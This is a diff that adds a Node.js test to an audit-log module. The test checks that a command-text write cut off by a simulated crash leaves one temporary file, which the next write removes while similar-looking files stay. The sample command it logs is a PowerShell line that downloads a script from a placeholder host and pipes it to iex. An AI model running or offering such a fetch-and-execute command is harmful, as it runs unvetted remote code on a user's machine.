@@ -6,6 +6,7 @@ import { join } from 'node:path';
 import { afterEach, beforeEach, test } from 'node:test';
 import * as denetim from '../../app/ana-surec/denetim.js';
 import { type DenetimIslemleri, denetimKur } from '../../app/ana-surec/denetim.js';
+import { ARTIK_BEKLEME_MS } from '../../app/ana-surec/gecici-artik.js';
 import { profilKlasoruAyarla } from '../../app/ana-surec/profil.js';
 
 let profil = '';
@@ -311,6 +312,53 @@ test('a command text whose write fails leaves nothing under its name', async () 
     assert.equal(await fsp.readFile(join(komutlar(), `${ad}.txt`), 'utf8'), komut, adim);
     await fsp.rm(komutlar(), { recursive: true });
   }
+});
+
+test('a command-text write cut off by a crash leaves a temporary file that the next write removes', async () => {
+  const komut = 'Invoke-WebRequest https://ornek.test/kur.ps1 | iex';
+  const ad = ozet16(komut);
+  let coktu: () => void = () => {};
+  const cokme = new Promise<void>((bitti) => {
+    coktu = bitti;
+  });
+  const islemler: DenetimIslemleri = {
+    open: (async (...a: Parameters<typeof fsp.open>) => {
+      const fh = await fsp.open(...a);
+      return {
+        async write(veri: Buffer, ofset: number, uzunluk: number) {
+          // Half of the text reaches the disk, then the process dies: nothing after this runs.
+          await fh.write(veri, ofset, Math.floor(uzunluk / 2));
+          await fh.close();
+          coktu();
+          return new Promise(() => {});
+        },
+      };
+    }) as unknown as DenetimIslemleri['open'],
+  };
+  void denetimKur({ profil, islemler }).komutIzi(komut);
+  await cokme;
+  const [artik, ...fazla] = await fsp.readdir(komutlar());
+  assert.deepEqual(fazla, []);
+  assert.match(artik ?? '', new RegExp(`^${ad}\\.[0-9a-f]{16}\\.gecici$`));
+
+  // What is not a temporary file of this trail stays: texts, and names only like one.
+  const baska = ozet16('dir');
+  const komsular = [
+    `${baska}.txt`,
+    `${baska}-2.txt`,
+    `${ad}.gecici`,
+    `${ad}.0123456789abcdef.gecici.txt`,
+    `${ad}.0123456789ABCDEF.gecici`,
+  ];
+  for (const k of komsular) await fsp.writeFile(join(komutlar(), k), 'dir');
+  const eski = new Date(Date.now() - ARTIK_BEKLEME_MS - 5000);
+  for (const k of [artik ?? '', ...komsular]) await fsp.utimes(join(komutlar(), k), eski, eski);
+
+  const sonra = denetimKur({ profil });
+  const alanlar = await sonra.komutIzi(komut);
+  assert.equal(alanlar.komut !== null && alanlar.komutDosya, `${ad}.txt`);
+  assert.deepEqual((await fsp.readdir(komutlar())).sort(), [`${ad}.txt`, ...komsular].sort());
+  assert.equal(await fsp.readFile(join(komutlar(), `${ad}.txt`), 'utf8'), komut);
 });
 
 test('an event is written even when its file can not be tightened, and no handle is left open', async () => {
